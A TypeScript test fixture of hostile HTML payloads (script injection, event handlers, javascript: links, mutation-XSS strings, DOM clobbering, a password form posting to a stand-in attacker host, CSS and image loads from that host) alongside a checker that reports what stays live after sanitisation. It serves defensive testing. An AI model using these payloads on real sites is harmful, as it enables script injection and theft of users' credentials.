// Hostile back-end HTML: every screen that renders HTML from the back end runs these through its
// view. Each payload that gets to run marks `window.__hostileRan`.
declare global {
  interface Window {
    /**
     * Labels of the payloads that ran, in order. It is undefined until the first one runs, and
     * nothing here resets it between runs.
     */
    __hostileRan?: string[];
  }
}

/**
 * Returns script text to embed in a payload; calling it runs nothing. The text writes to `top`, so
 * a payload that runs inside a nested frame, as with srcdoc, leaves its mark on the outermost
 * window and not in the frame. It quotes the label with single quotes so that it fits in a
 * double-quoted attribute, which means a label must not contain a quote of either kind.
 */
const RUN = (name: string) => `(top.__hostileRan = (top.__hostileRan || []).concat('${name}'))`;

/**
 * Pairs of label and HTML, a shape that suits it.each. Entries without RUN, such as the meta
 * refresh or the CSS ones, can leave no mark, so they need inertnessProblems to be noticed.
 */
export const HOSTILE_HTML: readonly (readonly [string, string])[] = [
  ['script element', `<script>${RUN('script')}</script>`],
  ['script in head', `<html><head><script>${RUN('head script')}</script></head><body>x</body></html>`],
  ['img onerror', `<img src="x" onerror="${RUN('onerror')}">`],
  ['body onload', `<body onload="${RUN('onload')}">x</body>`],
  ['details ontoggle', `<details open ontoggle="${RUN('ontoggle')}"><summary>x</summary></details>`],
  ['javascript: link', `<a id="h" href="javascript:${RUN('javascript link')}">x</a>`],
  ['entity-encoded javascript: link', `<a href="&#106;avascript:${RUN('encoded link')}">x</a>`],
  ['vbscript: link', `<a href="vbscript:msgbox(1)">x</a>`],
  ['data: html link', `<a href="data:text/html,<script>${RUN('data link')}</script>">x</a>`],
  ['svg onload', `<svg onload="${RUN('svg onload')}"><circle r="5"/></svg>`],
  ['svg script', `<svg><script>${RUN('svg script')}</script></svg>`],
  ['svg use href', `<svg><use href="https://atacante.test/sprite.svg#a"/></svg>`],
  ['svg animate href', `<svg><a><animate attributeName="href" to="javascript:${RUN('animate')}"/><text y="20">x</text></a></svg>`],
  ['mathml link', `<math><mi xlink:href="javascript:${RUN('mathml')}">x</mi></math>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>${RUN('srcdoc')}</script>"></iframe>`],
  ['iframe src', `<iframe src="https://atacante.test/"></iframe>`],
  ['object data', `<object data="https://atacante.test/x.swf"></object>`],
  ['embed src', `<embed src="https://atacante.test/x.swf">`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://atacante.test/">`],
  ['base href', `<base href="https://atacante.test/"><a href="/x">x</a>`],
  ['link stylesheet', `<link rel="stylesheet" href="https://atacante.test/x.css">`],
  ['style @import', `<style>@import url("https://atacante.test/x.css"); p { color: red }</style><p>x</p>`],
  ['style url()', `<style>p { background: url(https://atacante.test/track.png) }</style><p>x</p>`],
  ['style attribute url()', `<p style="background-image: url('https://atacante.test/track.png')">x</p>`],
  ['style attribute expression', `<p style="width: expression(alert(1))">x</p>`],
  ['form overlay', `<form action="https://atacante.test/login"><input name="senha" type="password"><button>Entrar</button></form>`],
  ['form controls alone', `<input autofocus onfocus="${RUN('onfocus')}"><textarea>x</textarea><select><option>x</option></select>`],
  ['button formaction', `<button formaction="https://atacante.test/">x</button>`],
  ['video poster and source', `<video poster="https://atacante.test/p.png"><source src="https://atacante.test/v.mp4"></video>`],
  ['audio src', `<audio src="https://atacante.test/a.mp3" autoplay></audio>`],
  ['anchor ping', `<a href="https://exemplo.test/" ping="https://atacante.test/ping">x</a>`],
  ['image over http', `<img src="http://atacante.test/pixel.png">`],
  ['image srcset over http', `<img srcset="http://atacante.test/a.png 1x, https://exemplo.test/b.png 2x">`],
  ['table background', `<table background="https://atacante.test/bg.png"><tr><td>x</td></tr></table>`],
  ['noscript mutation', `<noscript><p title="</noscript><img src=x onerror=${RUN('noscript mxss')}>"></p></noscript>`],
  ['svg style mutation', `<svg></p><style><a id="</style><img src=1 onerror=${RUN('svg style mxss')}>">`],
  ['template mutation', `<template><img src=x onerror="${RUN('template')}"></template>`],
  ['math mglyph mutation', `<math><mtext><table><mglyph><style><img src=x onerror=${RUN('mglyph mxss')}>`],
  ['dom clobbering', `<img name="getElementById"><form id="forms"></form><a id="__hostileRan" href="x">x</a>`],
];

/**
 * Reported wherever they occur, whatever their attributes. `template` has to be here because
 * querySelectorAll does not enter its content. `style` is absent: it may stay as long as its text
 * loads nothing.
 */
const FORBIDDEN_ELEMENTS = 'script, iframe, frame, object, embed, applet, form, input, button, select, textarea, svg, math, meta, link, base, video, audio, source, track, template, noscript';
/**
 * Reported on any element whatever the value. href and src are not listed because they are judged
 * by value and by tag. Keep the names in lower case, as they are compared with lowered ones.
 */
const FETCHING = ['poster', 'background', 'ping', 'action', 'formaction', 'data', 'lowsrc', 'dynsrc', 'xlink:href'];
/**
 * Has no g flag, so test() keeps no position between calls and the constant can be shared.
 */
const LOADING_CSS = /@import|url\s*\(|expression\s*\(/i;

/**
 * The address is resolved against the page first, so src="x" takes the page's own origin and
 * passes even when the page is on plain http. An http picture from another host fails. An address
 * that cannot be parsed makes the URL constructor throw, which ends the whole check.
 */
function pictureOk(address: string): boolean {
  const url = new URL(address, document.baseURI);
  return url.protocol === 'https:' || url.protocol === 'data:' || url.origin === window.location.origin;
}

/** What is still live in rendered back-end HTML; empty when it is inert. */
export function inertnessProblems(root: ParentNode): string[] {
  const problems: string[] = [];
  for (const element of Array.from(root.querySelectorAll(FORBIDDEN_ELEMENTS))) problems.push(`<${element.tagName.toLowerCase()}> kept`);
  // Visits the descendants, not `root` itself. One element can add several problems, for example a
  // kept iframe for its tag and again for its src.
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.tagName.toLowerCase();
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      const value = attribute.value.trim().toLowerCase();
      if (name.startsWith('on')) problems.push(`${tag}[${name}] kept`);
      if (FETCHING.includes(name)) problems.push(`${tag}[${name}] kept`);
      // Browsers ignore tabs and line breaks inside a scheme, so white space is removed before
      // matching: "java", a line break and "script:" still count. Entities were already decoded by
      // the HTML parser.
      if ((name === 'href' || name === 'src') && /^(javascript|vbscript|data:text)/.test(value.replace(/\s/g, ''))) problems.push(`${tag}[${name}=${value}] kept`);
      if (name === 'style' && LOADING_CSS.test(value)) problems.push(`${tag}[style] loads`);
      if ((name === 'src' || name === 'srcset') && tag !== 'img') problems.push(`${tag}[${name}] kept`);
      // Uses the raw attribute, not the lowered value, so the address is judged and reported as
      // written.
      if (tag === 'img' && name === 'src' && !pictureOk(attribute.value)) problems.push(`img from ${attribute.value}`);
      // Each candidate is an address followed by a descriptor, so the first word is tested. In the
      // srcset payload the 1x candidate is http and fails while the 2x one is https and passes;
      // one failure is enough to report the image.
      if (tag === 'img' && name === 'srcset' && attribute.value.split(',').some((c) => !pictureOk(c.trim().split(/\s+/)[0] ?? ''))) problems.push(`img srcset ${attribute.value}`);
    }
  }
  for (const style of Array.from(root.querySelectorAll('style'))) if (LOADING_CSS.test(style.textContent ?? '')) problems.push('<style> loads');
  return problems;
}
